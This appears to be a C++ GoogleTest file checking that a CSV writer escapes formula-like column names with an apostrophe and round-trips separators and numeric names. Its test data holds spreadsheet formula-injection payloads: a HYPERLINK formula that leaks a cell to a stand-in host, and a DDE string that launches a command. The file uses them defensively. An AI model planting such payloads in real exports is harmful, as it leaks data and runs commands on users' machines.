// SPDX-FileCopyrightText: 2026 The QLX developers
// SPDX-License-Identifier: GPL-3.0-or-later

// Column names that a spreadsheet would run as a formula go out as text (a leading
// apostrophe, as spreadsheets write it themselves) and come back in as they were;
// numbers, signs and all, go out as they are.

#include "engine/storeddata/TCsvTable.h"

#include <gtest/gtest.h>

#include <ostream>
#include <string>

using namespace qlx;

namespace {

struct HeaderCell {
    const char* what;
    const char* name;
    // The name's field on the header line as written.
    const char* written;
    // The name read back, its unit split off.
    const char* readName;
};

// A failing case is named, not dumped as bytes.
void PrintTo(const HeaderCell& cell, std::ostream* out)
{
    *out << cell.what;
}

class CsvHeaderCell : public ::testing::TestWithParam<HeaderCell> { };

TEST_P(CsvHeaderCell, IsWrittenAsTextAndReadsBackAsItWas)
{
    const QString name = QString::fromUtf8(GetParam().name);
    const std::vector<std::vector<double>> rows{{-1.5, -2.0}, {+0.25, -1e-9}};
    const QByteArray bytes = WriteCsvTable({QStringLiteral("t"), name}, rows);
    const QList<QByteArray> lines = bytes.mid(3).split('\n');
    ASSERT_GE(lines.size(), 3);
    EXPECT_EQ(lines[0], "t," + QByteArray(GetParam().written) + '\r');
    EXPECT_EQ(lines[1], "-1.5,-2\r");
    EXPECT_EQ(lines[2], "0.25,-1e-09\r");

    const TCsvReadResult read = ReadCsvTable(bytes);
    ASSERT_EQ(read.Problem, TCsvReadResult::TProblem::None);
    ASSERT_EQ(read.Table.Columns.size(), 2u);
    EXPECT_EQ(read.Table.Columns[1].Name, QString::fromUtf8(GetParam().readName));
    EXPECT_EQ(read.Table.Columns[1].Values, (std::vector<double>{-2.0, -1e-9}));
}

INSTANTIATE_TEST_SUITE_P(
    Csv, CsvHeaderCell,
    ::testing::Values(HeaderCell{"a_link_that_carries_a_cell", "=HYPERLINK(\"http://x.test/?leak=\"&B3;\"go\")",
                                 "\"'=HYPERLINK(\"\"http://x.test/?leak=\"\"&B3;\"\"go\"\")\"", "=HYPERLINK"},
                      HeaderCell{"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
                      HeaderCell{"minus", "-2+3", "'-2+3", "-2+3"},
                      HeaderCell{"at", "@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM"},
                      HeaderCell{"equals_with_a_unit", "=1+1(V)", "'=1+1(V)", "=1+1"},
                      HeaderCell{"apostrophes_before_a_sign_are_kept", "''=x", "'''=x", "''=x"},
                      HeaderCell{"plain_names_stay", "温度(°C)", "温度(°C)", "温度"},
                      HeaderCell{"a_sign_inside_stays", "a-b=c", "a-b=c", "a-b=c"},
                      HeaderCell{"an_apostrophe_alone_stays", "'quoted", "'quoted", "'quoted"}),
    [](const auto& info) { return std::string(info.param.what); });

// A TAB or a CR first is a formula's way in as well; the reader trims such blanks
// off a name, so only the written line is compared.
TEST(CsvHeaderCellBlank, LeadingTabOrCarriageReturnIsWrittenAsText)
{
    const QByteArray tab = WriteCsvTable({QStringLiteral("\t=1+1")}, {{1.0}});
    EXPECT_TRUE(tab.startsWith("\xEF\xBB\xBF\"'\t=1+1\"\r\n")) << tab.toStdString();
    const QByteArray cr = WriteCsvTable({QStringLiteral("\r=1+1")}, {{1.0}});
    EXPECT_TRUE(cr.startsWith("\xEF\xBB\xBF\"'\r=1+1\"\r\n")) << cr.toStdString();
}

// The reader tells the separator from the lines themselves, so a name holding any
// of the separators it weighs goes out quoted, whichever one the file uses.
struct SeparatorInName {
    const char* what;
    char separator;
    bool decimalComma;
    const char* name;
};

void PrintTo(const SeparatorInName& c, std::ostream* out)
{
    *out << c.what;
}

class CsvSeparatorInName : public ::testing::TestWithParam<SeparatorInName> { };

TEST_P(CsvSeparatorInName, ReadsBackAsItWas)
{
    const SeparatorInName& c = GetParam();
    const QString name = QString::fromUtf8(c.name);
    TCsvFormat format;
    format.Separator = QChar::fromLatin1(c.separator);
    format.DecimalComma = c.decimalComma;
    const QByteArray bytes = WriteCsvTable({name, QStringLiteral("b \"c\"")}, {{1.5, 2}, {3, 4.25}}, format);
    const TCsvReadResult read = ReadCsvTable(bytes);
    ASSERT_EQ(read.Problem, TCsvReadResult::TProblem::None) << bytes.toStdString();
    ASSERT_EQ(read.Table.Columns.size(), 2u) << bytes.toStdString();
    EXPECT_EQ(read.Table.Columns[0].Name, name);
    EXPECT_EQ(read.Table.Columns[1].Name, QStringLiteral("b \"c\""));
    EXPECT_EQ(read.Table.Columns[0].Values, (std::vector<double>{1.5, 3}));
    EXPECT_EQ(read.Table.Columns[1].Values, (std::vector<double>{2, 4.25}));
}

INSTANTIATE_TEST_SUITE_P(Csv, CsvSeparatorInName,
                         ::testing::Values(SeparatorInName{"comma_in_a_semicolon_file", ';', true, "a, quoted"},
                                           SeparatorInName{"comma_in_a_semicolon_file_with_points", ';', false,
                                                           "a, quoted"},
                                           SeparatorInName{"semicolon_in_a_comma_file", ',', false, "a; quoted"},
                                           SeparatorInName{"tab_in_a_comma_file", ',', false, "a\tquoted"},
                                           SeparatorInName{"comma_in_a_tab_file", '\t', false, "a, quoted"}),
                         [](const auto& info) { return std::string(info.param.what); });

// Names that are numbers themselves ("11", "2", "3") would make a header line of numbers
// alone, which the reader takes for data: written by either writer, they come back as
// the same names over the same rows.
TEST(CsvNumberNames, ReadBackAsNamesNotAsARowOfData)
{
    const QStringList header{QStringLiteral("11"), QStringLiteral("2"), QStringLiteral("3")};
    const std::vector<double> flat{4, 5, 3};
    std::vector<QByteArray> files{WriteCsvTable(header, {{4, 5, 3}}, TCsvFormat{u'\t', false})};
    QByteArray rowsFile;
    WriteCsvRows(header, flat, 3, TCsvFormat{}, [&](const QByteArray& piece) {
        rowsFile += piece;
        return true;
    });
    files.push_back(rowsFile);
    for (const QByteArray& bytes : files) {
        const TCsvReadResult read = ReadCsvTable(bytes);
        ASSERT_EQ(read.Problem, TCsvReadResult::TProblem::None) << bytes.toStdString();
        EXPECT_FALSE(read.HeaderMade) << bytes.toStdString();
        ASSERT_EQ(read.Table.Columns.size(), 3u);
        EXPECT_EQ(read.Table.RowCount(), 1);
        for (qsizetype c = 0; c < 3; ++c) {
            EXPECT_EQ(read.Table.Columns[static_cast<std::size_t>(c)].Name, header[c]);
            EXPECT_TRUE(read.Table.Columns[static_cast<std::size_t>(c)].Unit.isEmpty());
        }
    }
}

} // namespace
